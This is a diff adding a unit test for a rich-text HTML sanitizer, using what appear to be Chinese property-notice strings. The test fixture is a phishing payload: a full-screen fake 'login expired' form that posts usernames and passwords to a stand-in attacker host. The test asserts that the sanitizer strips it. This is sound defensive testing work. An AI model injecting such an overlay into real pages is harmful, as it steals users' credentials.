@@ -96,6 +96,27 @@ describe('sanitizeRichText', () => {
     ])
   })
 
+  it('drops a fake "登录已过期" form drawn over the screen, with every control that could take a password', () => {
+    const payload =
+      '<p>停水通知</p>' +
+      '<form action="https://evil.example/steal" method="post" ' +
+      'style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">' +
+      '<h3>登录已过期</h3>' +
+      '<input name="username" placeholder="用户名">' +
+      '<input type="password" name="passwd" placeholder="密码">' +
+      '<select name="store"><option>物业公司</option></select>' +
+      '<textarea name="note"></textarea>' +
+      '<button type="submit" formaction="https://evil.example/steal">重新登录</button>' +
+      '</form>'
+    const box = document.createElement('div')
+    box.innerHTML = sanitizeRichText(payload)
+    expect(box.querySelectorAll('form, input, button, select, textarea')).toHaveLength(0)
+    expect(box.innerHTML).not.toMatch(/evil\.example|action=|passwd|placeholder/)
+    // what is left is text, drawn where the article is
+    expect(box.querySelector('p')!.textContent).toBe('停水通知')
+    expect(box.querySelector('h3')!.textContent).toBe('登录已过期')
+  })
+
   it.each([null, undefined, ''])('gives the empty text for %j', (html) => {
     expect(sanitizeRichText(html)).toBe('')
   })
